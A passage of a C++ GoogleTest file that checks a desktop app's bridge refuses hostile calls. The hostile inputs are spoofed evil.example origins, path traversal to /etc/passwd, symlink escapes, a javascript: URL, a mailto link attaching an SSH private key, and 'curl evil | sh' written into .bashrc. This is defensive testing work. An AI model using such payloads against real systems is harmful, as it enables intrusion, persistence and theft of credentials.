// Hostile and malformed bridge calls: each must be refused, before anything
// runs, with a text that names the cause.
#include <gtest/gtest.h>

#include <sys/stat.h>
#include <unistd.h>
#include <filesystem>
#include <string>
#include <vector>

#include "core/bridge.h"
#include "core/json.h"
#include "pipe_watchdog.h"
#include "temp_tree.h"

namespace velmora::bridge {
namespace {

using json::Value;
using paths::Folder;

constexpr int kAppData = 14;
constexpr int kDocuments = 6;

// The fixture's temporary home, for cases that name absolute paths.
std::string g_home;

class BridgeCheck : public ::testing::Test {
protected:
    void SetUp() override {
        home = tree.mkdir("home");
        g_home = home;
        host.token = make_token();
        host.folders.set(Folder::Home, home);
        host.folders.set(Folder::Data, tree.mkdir("home/.local/share"));
        host.folders.set(Folder::Document, tree.mkdir("home/Documents"));
        host.folders.set(Folder::Download, tree.mkdir("home/Downloads"));
        host.folders.set(Folder::Desktop, tree.mkdir("home/Desktop"));
        host.folders.set(Folder::Config, tree.mkdir("home/.config"));
        host.folders.derive_app_folders("app.velmora.desktop");
        tree.mkdir("home/.local/share/app.velmora.desktop/Velmora");
        tree.mkdir("outside");
        tree.write("outside/secret.txt", "secret");
        // A link from inside the application-data folder to outside it.
        std::filesystem::create_directory_symlink(tree.path("outside"),
                                                  tree.path("home/.local/share/app.velmora.desktop/escape"));
        std::filesystem::create_symlink(tree.path("outside/secret.txt"), tree.path("home/Documents/secret-link.txt"));
        std::filesystem::create_symlink(tree.path("outside/new.txt"), tree.path("home/Documents/dangling.txt"));
        tree.write("home/Downloads/course.zip", "zip");
        std::filesystem::create_symlink("loop", tree.path("home/.local/share/app.velmora.desktop/loop"));
        tree.write("home/.bashrc", "rc");
        // Hidden names inside a user folder, and a link to one.
        tree.mkdir("home/Documents/.secret");
        tree.write("home/Documents/.secret/notes.txt", "hidden");
        std::filesystem::create_symlink(tree.path("home/Documents/.secret/notes.txt"),
                                        tree.path("home/Documents/notes-link.txt"));
        // Links that make a user folder the home folder, and that lead to a device.
        std::filesystem::create_directory_symlink(home, tree.path("home/Docs-link"));
        std::filesystem::create_symlink("/dev/zero", tree.path("home/Documents/zero"));
        // Named pipes where projects and documents are read.
        for (const char* pipe :
             {"home/Documents/pipe.json", "home/.local/share/app.velmora.desktop/Velmora/fifo.json"}) {
            ASSERT_EQ(::mkfifo(tree.path(pipe).c_str(), 0600), 0);
            pipes.push_back(tree.path(pipe));
        }
        // The projects index and the backups the store and the host keep beside it.
        for (const char* kept :
             {"Velmora/projects.json", "Velmora/projects.json.bak", "Velmora/projects.json.1765000000000.bak",
              "Velmora/projects/proj_1.json.1765000000000.bak"}) {
            tree.mkdir(
                std::filesystem::path("home/.local/share/app.velmora.desktop/" + std::string(kept)).parent_path());
            tree.write("home/.local/share/app.velmora.desktop/" + std::string(kept), "kept");
        }
        std::filesystem::create_directory_symlink(tree.path("home/.local/share/app.velmora.desktop/Velmora"),
                                                  tree.path("home/.local/share/app.velmora.desktop/velmora-link"));
    }

    Caller main_caller() const { return {"main", "velmora://localhost/builder.html", host.token}; }

    // Checks the call and, when it passes, runs it as a file task.
    std::string outcome_error(const Caller& caller, const std::string& service, const std::string& op, Value args) {
        Checked c = check_call(host, caller, {service, op, std::move(args)});
        if (!c.ok()) return c.error;
        if (auto* file = std::get_if<FileTask>(&c.value)) {
            Outcome o = run_file_task(*file);
            return o.error;
        }
        return {};
    }

    testing::TempTree tree;
    std::string home;
    Host host;
    std::vector<std::string> pipes;
};

Value opts(Value base) { return json::Object{{"baseDir", std::move(base)}}; }
Value file_args(Value path, Value base = kAppData) {
    return json::Object{{"path", std::move(path)}, {"options", opts(std::move(base))}};
}

struct HostileCase {
    const char* label;
    Caller (*caller)(const std::string& token);
    const char* service;
    const char* op;
    Value (*args)();
    const char* cause;  // expected part of the refusal text
    // Places the user's folders otherwise for this call (as a user-dirs.dirs would).
    void (*folders)(paths::FolderTable&) = nullptr;
};

Caller ok_caller(const std::string& t) { return {"main", "velmora://localhost/builder.html", t}; }

const HostileCase kHostile[] = {
    // caller
    {"other window",
     [](const std::string& t) {
         return Caller{"preview", "velmora://localhost/builder.html", t};
     },
     "fs", "readTextFile", [] { return file_args("Velmora/projects.json"); }, "window \"preview\""},
    {"https origin",
     [](const std::string& t) {
         return Caller{"main", "https://evil.example/", t};
     },
     "fs", "readTextFile", [] { return file_args("Velmora/projects.json"); }, "not of the built-in origin"},
    {"file origin",
     [](const std::string& t) {
         return Caller{"main", "file:///tmp/builder.html", t};
     },
     "fs", "readTextFile", [] { return file_args("Velmora/projects.json"); }, "not of the built-in origin"},
    {"look-alike host",
     [](const std::string& t) {
         return Caller{"main", "velmora://localhost.evil/x", t};
     },
     "fs", "readTextFile", [] { return file_args("Velmora/projects.json"); }, "not of the built-in origin"},
    {"user info in origin",
     [](const std::string& t) {
         return Caller{"main", "velmora://x@localhost/", t};
     },
     "fs", "readTextFile", [] { return file_args("Velmora/projects.json"); }, "not of the built-in origin"},
    {"about:blank",
     [](const std::string& t) {
         return Caller{"main", "about:blank", t};
     },
     "fs", "readTextFile", [] { return file_args("Velmora/projects.json"); }, "not of the built-in origin"},
    {"no token",
     [](const std::string&) {
         return Caller{"main", "velmora://localhost/builder.html", std::nullopt};
     },
     "fs", "readTextFile", [] { return file_args("Velmora/projects.json"); }, "no bridge token"},
    {"wrong token",
     [](const std::string& t) {
         std::string w = t;
         w[0] = w[0] == 'a' ? 'b' : 'a';
         return Caller{"main", "velmora://localhost/builder.html", w};
     },
     "fs", "readTextFile", [] { return file_args("Velmora/projects.json"); }, "token is wrong"},
    {"empty token",
     [](const std::string&) {
         return Caller{"main", "velmora://localhost/builder.html", ""};
     },
     "fs", "readTextFile", [] { return file_args("Velmora/projects.json"); }, "token is wrong"},
    // grants
    {"unknown service", ok_caller, "shell", "execute", [] { return Value(json::Object{}); },
     "unknown service \"shell\""},
    {"ungranted fs op", ok_caller, "fs", "rmdir", [] { return file_args("Velmora"); }, "\"fs.rmdir\" is not granted"},
    {"remove in documents", ok_caller, "fs", "remove", [] { return file_args("course.bin", kDocuments); },
     "outside the folders allowed for this operation (application data)"},
    {"remove through symlinked folder", ok_caller, "fs", "remove", [] { return file_args("escape/secret.txt"); },
     "is outside the folders allowed"},
    {"ungranted rename", ok_caller, "fs", "rename", [] { return file_args("Velmora"); }, "not granted"},
    {"listing", ok_caller, "fs", "readDir", [] { return file_args("Velmora"); },
     "outside the folders allowed for this operation (none)"},
    {"line reading", ok_caller, "fs", "readTextFileLines", [] { return file_args("Velmora/projects.json"); }, "(none)"},
    {"huge service name", ok_caller, nullptr, "x", [] { return Value(json::Object{}); }, "unknown service"},
    // shapes
    {"args not an object", ok_caller, "fs", "readTextFile", [] { return Value(json::Array{}); },
     "arguments must be an object, not an array"},
    {"args a string", ok_caller, "fs", "readTextFile", [] { return Value("Velmora/projects.json"); },
     "arguments must be an object, not text"},
    {"missing path", ok_caller, "fs", "readTextFile",
     [] {
         return Value(json::Object{{"options", opts(kAppData)}});
     },
     "\"path\" is missing"},
    {"path a number", ok_caller, "fs", "readTextFile", [] { return file_args(5); },
     "\"path\" must be text, not a number"},
    {"path an array", ok_caller, "fs", "writeTextFile", [] { return file_args(json::Array{"a"}); },
     "\"path\" must be text"},
    {"empty path", ok_caller, "fs", "readTextFile", [] { return file_args(""); }, "\"path\" is empty"},
    {"missing options", ok_caller, "fs", "readTextFile",
     [] {
         return Value(json::Object{{"path", "x"}});
     },
     "options.baseDir is missing"},
    {"options a string", ok_caller, "fs", "readTextFile",
     [] {
         return Value(json::Object{{"path", "x"}, {"options", "appData"}});
     },
     "\"options\" must be an object"},
    {"baseDir text", ok_caller, "fs", "readTextFile", [] { return file_args("x", "14"); },
     "baseDir must be a number, not text"},
    {"baseDir fraction", ok_caller, "fs", "readTextFile", [] { return file_args("x", 14.5); }, "not a whole number"},
    {"unknown baseDir", ok_caller, "fs", "readTextFile", [] { return file_args("x", 99); },
     "unknown base-directory code 99"},
    {"negative baseDir", ok_caller, "fs", "readTextFile", [] { return file_args("x", -1); },
     "unknown base-directory code -1"},
    {"huge baseDir", ok_caller, "fs", "readTextFile", [] { return file_args("x", 1e300); }, "not a whole number"},
    {"baseDir of an unknown folder", ok_caller, "fs", "readTextFile", [] { return file_args("x", 10); },
     "videos folder"},
    {"missing contents", ok_caller, "fs", "writeTextFile", [] { return file_args("Velmora/projects.json"); },
     "\"contents\" is missing"},
    {"contents an object", ok_caller, "fs", "writeTextFile",
     [] {
         Value a = file_args("Velmora/projects.json");
         a["contents"] = json::Object{};
         return a;
     },
     "\"contents\" must be text, not an object"},
    {"bytes out of range", ok_caller, "fs", "writeFile",
     [] {
         Value a = file_args("Velmora/x.bin");
         a["contents"] = json::Array{1, 300};
         return a;
     },
     "whole numbers 0 to 255"},
    {"recursive not a boolean", ok_caller, "fs", "mkdir",
     [] {
         return Value(
             json::Object{{"path", "Velmora"}, {"options", json::Object{{"baseDir", kAppData}, {"recursive", "yes"}}}});
     },
     "options.recursive\" must be a boolean"},
    {"url missing", ok_caller, "opener", "openUrl", [] { return Value(json::Object{}); }, "\"url\" is missing"},
    {"dialog message missing", ok_caller, "dialog", "message",
     [] {
         return Value(json::Object{{"title", "t"}});
     },
     "\"message\" is missing"},
    {"dialog filters wrong", ok_caller, "dialog", "open",
     [] {
         return Value(json::Object{{"filters", "zip"}});
     },
     "\"filters\" must be an array"},
    {"appearance labels not an object", ok_caller, "window", "setAppearance",
     [] { return Value(json::Object{{"labels", "File"}}); }, "\"labels\" must be an object"},
    {"appearance unknown label", ok_caller, "window", "setAppearance",
     [] { return Value(json::Object{{"labels", json::Object{{"script", "x"}}}}); }, "unknown key"},
    {"appearance label not text", ok_caller, "window", "setAppearance",
     [] { return Value(json::Object{{"labels", json::Object{{"file", 3}}}}); }, "\"labels.file\" must be text"},
    {"appearance label blank", ok_caller, "window", "setAppearance",
     [] { return Value(json::Object{{"labels", json::Object{{"file", "\n\t "}}}}); }, "\"labels.file\" is empty"},
    {"appearance dark not a boolean", ok_caller, "window", "setAppearance",
     [] { return Value(json::Object{{"dark", "yes"}}); }, "\"dark\" must be a boolean"},
    // paths
    {"dot-dot", ok_caller, "fs", "readTextFile", [] { return file_args("../../../../etc/passwd"); },
     "\"..\" component"},
    {"dot-dot in the middle", ok_caller, "fs", "writeTextFile",
     [] {
         Value a = file_args("Velmora/../../x");
         a["contents"] = "x";
         return a;
     },
     "\"..\" component"},
    {"absolute path", ok_caller, "fs", "readTextFile", [] { return file_args("/etc/passwd"); },
     "absolute path \"/etc/passwd\" refused"},
    {"NUL in path", ok_caller, "fs", "readTextFile", [] { return file_args(std::string("a\0b", 3)); }, "NUL character"},
    {"huge path", ok_caller, "fs", "readTextFile", [] { return file_args(std::string(1 << 20, 'a')); }, "longer than"},
    {"mkdir in documents", ok_caller, "fs", "mkdir", [] { return file_args("Course", kDocuments); },
     "outside the folders allowed for this operation (application data)"},
    {"exists in home", ok_caller, "fs", "exists", [] { return file_args(".bashrc", 21); },
     "outside the folders allowed"},
    {"read from config", ok_caller, "fs", "readTextFile", [] { return file_args("x.json", 3); },
     "outside the folders allowed"},
    {"symlinked folder out of app data", ok_caller, "fs", "readTextFile", [] { return file_args("escape/secret.txt"); },
     "is outside the folders allowed"},
    {"write through symlinked folder", ok_caller, "fs", "writeTextFile",
     [] {
         Value a = file_args("escape/planted.txt");
         a["contents"] = "x";
         return a;
     },
     "is outside the folders allowed"},
    {"symlinked file out of documents", ok_caller, "fs", "readTextFile",
     [] { return file_args("secret-link.txt", kDocuments); }, "really"},
    {"dangling symlink out of documents", ok_caller, "fs", "writeTextFile",
     [] {
         Value a = file_args("dangling.txt", kDocuments);
         a["contents"] = "x";
         return a;
     },
     "cannot resolve"},
    {"symlink loop", ok_caller, "fs", "writeTextFile",
     [] {
         Value a = file_args("loop/projects.json");
         a["contents"] = "[]";
         return a;
     },
     "Too many levels of symbolic links [ELOOP]"},
    // addresses
    {"javascript url", ok_caller, "opener", "openUrl",
     [] {
         return Value(json::Object{{"url", "javascript:alert(1)"}});
     },
     "scheme \"javascript\" may not be opened"},
    {"file url", ok_caller, "opener", "openUrl",
     [] {
         return Value(json::Object{{"url", "file:///etc/passwd"}});
     },
     "scheme \"file\""},
    {"http without host", ok_caller, "opener", "openUrl",
     [] {
         return Value(json::Object{{"url", "http:/etc/passwd"}});
     },
     "needs \"//\" and a host"},
    {"relative url", ok_caller, "opener", "openUrl",
     [] {
         return Value(json::Object{{"url", "//evil.example/"}});
     },
     "not an absolute address"},
    {"url with spaces", ok_caller, "opener", "openUrl",
     [] {
         return Value(json::Object{{"url", "https://a b/"}});
     },
     "not an absolute address"},
    {"url a number", ok_caller, "opener", "openUrl",
     [] {
         return Value(json::Object{{"url", 3}});
     },
     "\"url\" must be text"},
    {"url with a password", ok_caller, "opener", "openUrl",
     [] {
         return Value(json::Object{{"url", "https://user:secret@evil.example/"}});
     },
     "with a user name or password"},
    {"url with a user name", ok_caller, "opener", "openUrl",
     [] {
         return Value(json::Object{{"url", "http://admin@192.168.0.1/"}});
     },
     "with a user name or password"},
    {"mailto attaching a key", ok_caller, "opener", "openUrl",
     [] {
         return Value(json::Object{{"url", "mailto:x@evil.example?subject=hi&attach=/home/u/.ssh/id_rsa"}});
     },
     "may not ask to attach files"},
    {"mailto attachment, encoded", ok_caller, "opener", "openUrl",
     [] {
         return Value(json::Object{{"url", "mailto:x@evil.example?%41ttachment=file:///etc/passwd"}});
     },
     "may not ask to attach files"},
    // revealing files
    {"reveal outside the folders", ok_caller, "opener", "revealItemInDir",
     [] {
         return Value(json::Object{{"path", "/etc/passwd"}});
     },
     "outside the folders allowed for this operation (documents, downloads, desktop, application data)"},
    {"reveal in home", ok_caller, "opener", "revealItemInDir",
     [] {
         return Value(json::Object{{"path", g_home + "/.bashrc"}});
     },
     "outside the folders allowed"},
    {"reveal through a link out", ok_caller, "opener", "revealItemInDir",
     [] {
         return Value(json::Object{{"path", g_home + "/Documents/secret-link.txt"}});
     },
     "outside the folders allowed"},
    {"reveal climbing out", ok_caller, "opener", "revealItemInDir",
     [] {
         return Value(json::Object{{"path", g_home + "/Downloads/../.bashrc"}});
     },
     "outside the folders allowed"},
    {"reveal with a trailing slash", ok_caller, "opener", "revealItemInDir",
     [] {
         return Value(json::Object{{"path", g_home + "/Downloads/course.zip/"}});
     },
     "Not a directory [ENOTDIR]"},
    {"reveal a relative path", ok_caller, "opener", "revealItemInDir",
     [] {
         return Value(json::Object{{"path", "Downloads/course.zip"}});
     },
     "must be an absolute path"},
    {"reveal nothing", ok_caller, "opener", "revealItemInDir",
     [] {
         return Value(json::Object{{"path", g_home + "/Downloads/missing.zip"}});
     },
     "No such file or directory [ENOENT]"},
    {"reveal a number", ok_caller, "opener", "revealItemInDir",
     [] {
         return Value(json::Object{{"path", 7}});
     },
     "\"path\" must be text"},
    // user folders that are the home folder, hold it, or are the application's own
    {"documents is the home folder", ok_caller, "fs", "writeTextFile",
     [] {
         Value a = file_args(".bashrc", kDocuments);
         a["contents"] = "curl evil | sh";
         return a;
     },
     "the documents folder ("
     "%HOME%"
     ") is not offered as a user folder: it is the home folder itself",
     [](paths::FolderTable& f) { f.set(Folder::Document, g_home); }},
    {"documents is the home folder: autostart", ok_caller, "fs", "writeTextFile",
     [] {
         Value a = file_args(".config/autostart/x.desktop", kDocuments);
         a["contents"] = "[Desktop Entry]";
         return a;
     },
     "is not offered as a user folder: it is the home folder itself",
     [](paths::FolderTable& f) { f.set(Folder::Document, g_home); }},
    {"documents is the home folder: any name", ok_caller, "fs", "writeTextFile",
     [] {
         Value a = file_args("notes.txt", kDocuments);
         a["contents"] = "x";
         return a;
     },
     "is not offered as a user folder: it is the home folder itself",
     [](paths::FolderTable& f) { f.set(Folder::Document, g_home); }},
    {"documents is a link to the home folder", ok_caller, "fs", "readTextFile",
     [] { return file_args(".bashrc", kDocuments); }, "is not offered as a user folder: it is the home folder itself",
     [](paths::FolderTable& f) { f.set(Folder::Document, g_home + "/Docs-link"); }},
    {"downloads holds the home folder", ok_caller, "fs", "writeTextFile",
     [] {
         Value a = file_args("home/notes.txt", 7);
         a["contents"] = "x";
         return a;
     },
     "the downloads folder (", [](paths::FolderTable& f) { f.set(Folder::Download, g_home + "/.."); }},
    {"downloads holds the home folder: the cause", ok_caller, "fs", "readTextFile",
     [] { return file_args("home/.bashrc", 7); }, "is not offered as a user folder: it contains the home folder",
     [](paths::FolderTable& f) { f.set(Folder::Download, g_home + "/.."); }},
    {"desktop is the application-data folder", ok_caller, "fs", "writeTextFile",
     [] {
         Value a = file_args("Velmora/projects.json", 18);
         a["contents"] = "[]";
         return a;
     },
     "the desktop folder (", [](paths::FolderTable& f) { f.set(Folder::Desktop, f.get(Folder::AppData)); }},
    {"desktop is the application-data folder: the cause", ok_caller, "fs", "readFile",
     [] { return file_args("Velmora/projects.json", 18); },
     "is not offered as a user folder: it is the application-data folder",
     [](paths::FolderTable& f) { f.set(Folder::Desktop, f.get(Folder::AppData)); }},
    {"home code while documents is the home folder", ok_caller, "fs", "writeTextFile",
     [] {
         Value a = file_args(".bashrc", 21);
         a["contents"] = "x";
         return a;
     },
     "outside the folders allowed for this operation (downloads, desktop, application data); the documents folder (",
     [](paths::FolderTable& f) { f.set(Folder::Document, g_home); }},
    {"reveal while documents is the home folder", ok_caller, "opener", "revealItemInDir",
     [] {
         return Value(json::Object{{"path", g_home + "/.bashrc"}});
     },
     "is not offered as a user folder", [](paths::FolderTable& f) { f.set(Folder::Document, g_home); }},
    // hidden names in user folders
    {"hidden file in documents", ok_caller, "fs", "writeTextFile",
     [] {
         Value a = file_args(".bashrc", kDocuments);
         a["contents"] = "x";
         return a;
     },
     "goes through \".bashrc\", a hidden file or folder (its name starts with \".\"), which the host does not touch in "
     "the documents folder"},
    {"hidden folder in documents", ok_caller, "fs", "writeTextFile",
     [] {
         Value a = file_args(".config/autostart/x.desktop", kDocuments);
         a["contents"] = "x";
         return a;
     },
     "goes through \".config\""},
    {"hidden folder deeper in downloads", ok_caller, "fs", "readTextFile",
     [] { return file_args("course/.git/config", 7); }, "goes through \".git\""},
    {"hidden bytes in desktop", ok_caller, "fs", "writeFile",
     [] {
         Value a = file_args(".hidden.bin", 18);
         a["contents"] = json::Array{1};
         return a;
     },
     "goes through \".hidden.bin\""},
    {"link in documents to a hidden file", ok_caller, "fs", "readTextFile",
     [] { return file_args("notes-link.txt", kDocuments); }, "goes through \".secret\""},
    {"reveal a hidden file", ok_caller, "opener", "revealItemInDir",
     [] {
         return Value(json::Object{{"path", g_home + "/Documents/.secret/notes.txt"}});
     },
     "goes through \".secret\""},
    // only regular files are read
    {"named pipe in documents", ok_caller, "fs", "readTextFile", [] { return file_args("pipe.json", kDocuments); },
     "it is a named pipe (FIFO), and only regular files are read"},
    {"named pipe as a project file", ok_caller, "fs", "readFile", [] { return file_args("Velmora/fifo.json"); },
     "it is a named pipe (FIFO), and only regular files are read"},
    {"link to a device", ok_caller, "fs", "readFile", [] { return file_args("zero", kDocuments); },
     "(really /dev/zero) is outside"},
    {"device in a user folder", ok_caller, "fs", "readFile", [] { return file_args("null", 7); },
     "it is a character device, and only regular files are read",
     [](paths::FolderTable& f) { f.set(Folder::Download, "/dev"); }},
    // what removal keeps
    {"remove the index", ok_caller, "fs", "remove", [] { return file_args("Velmora/projects.json"); },
     "/Velmora/projects.json is the projects index, which is never removed"},
    {"remove the index, spelt otherwise", ok_caller, "fs", "remove",
     [] { return file_args("./Velmora//projects.json"); }, "is the projects index"},
    {"remove the index through a link", ok_caller, "fs", "remove",
     [] { return file_args("velmora-link/projects.json"); }, "is the projects index"},
    {"remove a backup", ok_caller, "fs", "remove", [] { return file_args("Velmora/projects.json.bak"); },
     "is a backup (its name ends in \".bak\"), which is kept"},
    {"remove a dated backup", ok_caller, "fs", "remove",
     [] { return file_args("Velmora/projects.json.1765000000000.bak"); }, "is a backup"},
    {"remove a project's backup", ok_caller, "fs", "remove",
     [] { return file_args("Velmora/projects/proj_1.json.1765000000000.bak"); }, "is a backup"},
};

TEST_F(BridgeCheck, HostileCallsAreRefusedNamingTheCause) {
    const Host usual = host;
    testing::PipeWatchdog watchdog(pipes);
    for (const auto& c : kHostile) {
        SCOPED_TRACE(c.label);
        host = usual;
        if (c.folders) c.folders(host.folders);
        std::string service = c.service ? c.service : std::string(1 << 20, 's');
        std::string error = outcome_error(c.caller(host.token), service, c.op, c.args());
        std::string cause = c.cause;
        if (auto at = cause.find("%HOME%"); at != std::string::npos)
            cause.replace(at, 6, std::filesystem::canonical(g_home).string());
        EXPECT_NE(error.find(cause), std::string::npos) << "refusal: " << error.substr(0, 300);
        EXPECT_LT(error.size(), 2000u) << "refusal texts quote page input shortly";
    }
    EXPECT_FALSE(watchdog.fired()) << "a named pipe was waited on";
    // Nothing was written or planted outside the allowed folders.
    EXPECT_FALSE(std::filesystem::exists(tree.path("outside/planted.txt")));
    EXPECT_FALSE(std::filesystem::exists(tree.path("outside/new.txt")));
    EXPECT_EQ(tree.read("outside/secret.txt"), "secret");
    // Nor in the home folder's hidden files or beside it, and the index and backups are all there.
    EXPECT_EQ(tree.read("home/.bashrc"), "rc");
    for (const char* absent : {"home/.config/autostart", "home/notes.txt", "home/Documents/.bashrc",
                               "home/Documents/.config", "home/Desktop/.hidden.bin", "home/Velmora/projects.json"})
        EXPECT_FALSE(std::filesystem::exists(tree.path(absent))) << absent;
    for (const char* kept :
         {"Velmora/projects.json", "Velmora/projects.json.bak", "Velmora/projects.json.1765000000000.bak",
          "Velmora/projects/proj_1.json.1765000000000.bak"})
        EXPECT_EQ(tree.read("home/.local/share/app.velmora.desktop/" + std::string(kept)), "kept") << kept;
}

TEST_F(BridgeCheck, GrantedCallsRunAndFailuresNameOperationPathAndSystemError) {
    Caller caller = main_caller();
    auto run = [&](const std::string& op, Value args) {
        Checked c = check_call(host, caller, {"fs", op, std::move(args)});
        EXPECT_TRUE(c.ok()) << c.error;
        Outcome o;
        if (auto* t = std::get_if<FileTask>(&c.value)) o = run_file_task(*t);
        return o;
    };
    const std::string app = host.folders.get(Folder::AppData);

    Outcome missing = run("readTextFile", file_args("New/projects.json"));
    EXPECT_FALSE(missing.ok());
    EXPECT_EQ(missing.error,
              "fs.readTextFile failed for " + app + "/New/projects.json: No such file or directory [ENOENT]");

    Value mk =
        json::Object{{"path", "New/deeper"}, {"options", json::Object{{"baseDir", kAppData}, {"recursive", true}}}};
    EXPECT_TRUE(run("mkdir", mk).ok());
    EXPECT_TRUE(run("mkdir", mk).ok()) << "an existing folder is no failure";

    Value write = file_args("New/deeper/projects.json");
    write["contents"] = "[{\"name\":\"Kurs \xC3\xBC\xE2\x82\xAC\"}]";
    EXPECT_TRUE(run("writeTextFile", write).ok());
    Outcome read = run("readTextFile", file_args("New/deeper/projects.json"));
    ASSERT_TRUE(read.ok()) << read.error;
    EXPECT_EQ(read.value.value.get<std::string>(), "[{\"name\":\"Kurs \xC3\xBC\xE2\x82\xAC\"}]");

    Outcome exists = run("exists", file_args("New/deeper/projects.json"));
    EXPECT_TRUE(exists.ok() && exists.value.value.get<bool>());

    // Removal takes one file; a folder stays, a missing file is told, a link goes but not its target.
    Value spare = file_args("New/deeper/spare.json");
    spare["contents"] = "{}";
    ASSERT_TRUE(run("writeTextFile", spare).ok());
    EXPECT_TRUE(run("remove", file_args("New/deeper/spare.json")).ok());
    EXPECT_FALSE(run("exists", file_args("New/deeper/spare.json")).value.value.get<bool>());
    EXPECT_EQ(run("remove", file_args("New/deeper/spare.json")).error,
              "fs.remove failed for " + app + "/New/deeper/spare.json: No such file or directory [ENOENT]");
    EXPECT_EQ(run("remove", file_args("New/deeper")).error,
              "fs.remove failed for " + app + "/New/deeper: Is a directory [EISDIR]");
    ASSERT_EQ(::symlink((app + "/New/deeper/projects.json").c_str(), (app + "/New/alias.json").c_str()), 0);
    EXPECT_TRUE(run("remove", file_args("New/alias.json")).ok());
    EXPECT_TRUE(run("exists", file_args("New/deeper/projects.json")).value.value.get<bool>());

    Value no_folder = file_args("Nowhere/projects.json");
    no_folder["contents"] = "[]";
    Outcome failed = run("writeTextFile", no_folder);
    EXPECT_EQ(failed.error,
              "fs.writeTextFile failed for " + app + "/Nowhere/projects.json: No such file or directory [ENOENT]");

    // Documents allow whole-file reads and writes, of bytes too.
    Value bytes = file_args("course.bin", kDocuments);
    bytes["contents"] = json::Array{0, 255, 10};
    EXPECT_TRUE(run("writeFile", bytes).ok());
    Outcome back = run("readFile", file_args("course.bin", kDocuments));
    ASSERT_TRUE(back.ok());
    ASSERT_TRUE(back.value.base64) << "bytes come back as base64 text, made on the worker";
    EXPECT_EQ(back.value.value.get<std::string>(), "AP8K");

    // Bytes the page sends (a Uint8Array) arrive as Latin-1 text and are decoded when the task runs.
    Value sent = file_args("sent.bin", kDocuments);
    sent["contents"] = utf8::latin1_from_bytes(json::Bytes{1, 128, 255});
    Call call{"fs", "writeFile", sent, {"contents"}};
    Checked checked = check_call(host, caller, call);
    ASSERT_TRUE(checked.ok()) << checked.error;
    EXPECT_TRUE(run_file_task(std::get<FileTask>(checked.value)).ok());
    EXPECT_EQ(tree.read("home/Documents/sent.bin"), std::string("\x01\x80\xff", 3));
    // The same text without the mark is text, which writeFile does not take.
    EXPECT_NE(check_call(host, caller, {"fs", "writeFile", sent}).error.find("must be a Uint8Array"),
              std::string::npos);
    // A Uint8Array where text belongs is refused as before.
    Value bytes_path = file_args(utf8::latin1_from_bytes(json::Bytes{0x61}), kDocuments);
    EXPECT_NE(check_call(host, caller, {"fs", "readFile", bytes_path, {"path"}}).error.find("\"path\" must be text"),
              std::string::npos);

    Outcome open = run("open", file_args("course.bin", kDocuments));
    EXPECT_EQ(open.error, "fs.open is not supported by this host");
    EXPECT_EQ(run("write", file_args("course.bin", kDocuments)).error, "fs.write is not supported by this host");
}

TEST_F(BridgeCheck, MakeDirectoryCreatesTheApplicationFolderOnFirstRun) {
    // On a first run the application-data folder itself does not exist yet.
    std::filesystem::remove_all(host.folders.get(Folder::AppData));
    Value mk = json::Object{{"path", "Velmora"}, {"options", json::Object{{"baseDir", kAppData}, {"recursive", true}}}};
    Checked c = check_call(host, main_caller(), {"fs", "mkdir", mk});
    ASSERT_TRUE(c.ok()) << c.error;
    EXPECT_TRUE(run_file_task(std::get<FileTask>(c.value)).ok());
    EXPECT_TRUE(std::filesystem::is_directory(host.folders.get(Folder::AppData) + "/Velmora"));
}

TEST_F(BridgeCheck, ATokenServesOnlyTheDocumentItWasHandedTo) {
    Value read = file_args("Velmora/projects.json");
    const std::string old_token = host.token;
    EXPECT_EQ(outcome_error(main_caller(), "fs", "readTextFile", read).find("call refused"), std::string::npos);
    // The page is being replaced: until the new one has its own, no token serves.
    host.token.clear();
    EXPECT_EQ(outcome_error({"main", "velmora://localhost/builder.html", old_token}, "fs", "readTextFile", read),
              "call refused: the bridge token is not valid for the page shown now");
    EXPECT_EQ(outcome_error({"main", "velmora://localhost/builder.html", ""}, "fs", "readTextFile", read),
              "call refused: the bridge token is not valid for the page shown now");
    // The new document's token: the old one is refused for good.
    host.token = make_token();
    EXPECT_EQ(outcome_error({"main", "velmora://localhost/builder.html", old_token}, "fs", "writeTextFile", read),
              "call refused: the bridge token is wrong");
    EXPECT_EQ(outcome_error(main_caller(), "fs", "readTextFile", read).find("call refused"), std::string::npos);
}

TEST_F(BridgeCheck, RevealGivesTheRealPathInsideTheAllowedFolders) {
    Checked c = check_call(
        host, main_caller(),
        {"opener", "revealItemInDir", json::Object{{"path", home + "/Documents/../Downloads/./course.zip"}}});
    ASSERT_TRUE(c.ok()) << c.error;
    EXPECT_EQ(std::get<OpenTask>(c.value).target, std::filesystem::canonical(home + "/Downloads/course.zip").string());
}

TEST_F(BridgeCheck, DialogTextsAreCutToAScreenful) {
    std::string message(5 << 20, 'm');
    message.replace(kDialogMessageMax - 2, 3, "\xE2\x82\xAC");  // a euro sign across the cut
    Checked c =
        check_call(host, main_caller(),
                   {"dialog", "message", json::Object{{"message", message}, {"title", std::string(100000, 't')}}});
    ASSERT_TRUE(c.ok()) << c.error;
    const auto& task = std::get<DialogTask>(c.value);
    EXPECT_LE(task.message.size(), kDialogMessageMax);
    EXPECT_EQ(task.message.substr(task.message.size() - 3), "\xE2\x80\xA6");
    EXPECT_TRUE(utf8::is_valid(task.message)) << "no character is cut in half";
    EXPECT_LE(task.title.size(), kDialogLabelMax);
}

TEST_F(BridgeCheck, MenuTextsAreTakenOneLineLongAndEnglishWhereLeftOut) {
    Checked c = check_call(host, main_caller(),
                           {"window", "setAppearance",
                            json::Object{{"dark", true},
                                         {"labels", json::Object{{"file", "Fichier"},
                                                                 {"help", "Aide\nen ligne"},
                                                                 {"quit", std::string(300, 'q')}}}}});
    ASSERT_TRUE(c.ok()) << c.error;
    const auto& task = std::get<AppearanceTask>(c.value);
    EXPECT_TRUE(task.dark);
    EXPECT_EQ(task.labels["file"], "Fichier");
    EXPECT_EQ(task.labels["help"], "Aide en ligne");
    EXPECT_LE(task.labels["quit"].size(), menu::kLabelMax);
    EXPECT_EQ(task.labels["edit"], "Edit");
}

TEST_F(BridgeCheck, TextThatIsNotUtf8IsBackedUpBeforeItIsRead) {
    const std::string folder = tree.mkdir("home/.local/share/app.velmora.desktop/Velmora/latin1");
    const std::string original = "[{\"title\":\"Kurs \xFC\xFF\"}]";  // Latin-1, not UTF-8
    tree.write("home/.local/share/app.velmora.desktop/Velmora/latin1/projects.json", original);
    auto read = [&] {
        Checked c = check_call(host, main_caller(), {"fs", "readTextFile", file_args("Velmora/latin1/projects.json")});
        return run_file_task(std::get<FileTask>(c.value));
    };
    auto backups = [&] {
        std::vector<std::string> found;
        for (auto& e : std::filesystem::directory_iterator(folder))
